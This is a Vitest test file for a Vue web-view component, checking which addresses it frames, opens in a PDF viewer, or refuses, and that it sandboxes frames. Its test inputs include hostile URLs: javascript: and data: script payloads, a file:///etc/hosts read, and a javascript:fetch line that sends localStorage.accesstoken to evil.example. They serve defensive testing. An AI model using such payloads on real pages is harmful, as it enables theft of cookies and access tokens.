import { beforeEach, describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import { clearLog, logLines } from '@/platform/log'
import { pdfViewerAddress } from '@/platform/pdf'
import PdfViewer from '@/components/pdf-viewer/pdf-viewer.vue'
import WebView from './web-view.vue'

function mountWebView(src: string) {
  // the viewer itself has its own tests; here it only matters which address it is given
  return mount(WebView, { props: { src }, global: { stubs: { PdfViewer: true } } })
}

type Shown = { frame: string } | { pdf: string } | 'nothing'

function shown(wrapper: ReturnType<typeof mountWebView>): Shown {
  const frame = wrapper.find('iframe')
  const pdf = wrapper.findComponent(PdfViewer)
  if (frame.exists()) return { frame: frame.attributes('src') ?? '' }
  if (pdf.exists()) return { pdf: pdf.props('url') as string }
  return 'nothing'
}

const CONTRACT = 'https://obs.example.com/c/1.pdf?Signature=a%2Bb'

describe('web-view', () => {
  beforeEach(() => clearLog())

  it.each<[string, Shown]>([
    ['', 'nothing'],
    ['https://www.example.com/notice', { frame: 'https://www.example.com/notice' }],
    ['http://127.0.0.1:4300/page.html', { frame: 'http://127.0.0.1:4300/page.html' }],
    [pdfViewerAddress(CONTRACT), { pdf: CONTRACT }],
    [`/${pdfViewerAddress(CONTRACT)}`, { pdf: CONTRACT }],
    [pdfViewerAddress('javascript:alert(1)'), { pdf: '' }],
    [CONTRACT, { pdf: CONTRACT }],
    ['https://files.lanhe.demo/esign/disclaimer.PDF', { pdf: 'https://files.lanhe.demo/esign/disclaimer.PDF' }],
    ['http://www.example.com/notice', 'nothing'],
    ['http://files.example.com/a.pdf', 'nothing'],
    ['javascript:alert(document.cookie)', 'nothing'],
    [' JavaScript:alert(1)', 'nothing'],
    ['data:text/html,<script>alert(1)</script>', 'nothing'],
    ['file:///etc/hosts', 'nothing'],
    ['static/page.html', 'nothing'],
  ])('should show %j as %j', (src, expected) => {
    expect(shown(mountWebView(src))).toEqual(expected)
  })

  it('should frame a page in a sandbox that keeps it from navigating the app', () => {
    const frame = mountWebView('https://www.example.com/notice').find('iframe')
    const sandbox = (frame.attributes('sandbox') ?? '').split(' ')
    expect(sandbox).toEqual(expect.arrayContaining(['allow-scripts', 'allow-same-origin']))
    expect(sandbox.filter((s) => s.startsWith('allow-top-navigation'))).toEqual([])
    expect(frame.attributes('referrerpolicy')).toBe('no-referrer')
  })

  it("should frame a page of the app's own origin as a foreign one", () => {
    const frame = mountWebView(`${window.location.origin}/other.html`).find('iframe')
    expect(frame.exists()).toBe(true)
    expect(frame.attributes('sandbox')).not.toContain('allow-same-origin')
  })

  it('should log the scheme of a refused address but not the address', () => {
    mountWebView('javascript:fetch("https://evil.example/?t="+localStorage.accesstoken)')
    const lines = logLines().join('\n')
    expect(lines).toContain('javascript:')
    expect(lines).not.toContain('evil.example')
  })

  it('should change what it shows when the address changes', async () => {
    const wrapper = mountWebView('https://www.example.com/a')
    await wrapper.setProps({ src: CONTRACT })
    expect(shown(wrapper)).toEqual({ pdf: CONTRACT })
    await wrapper.setProps({ src: '' })
    expect(shown(wrapper)).toBe('nothing')
  })
})
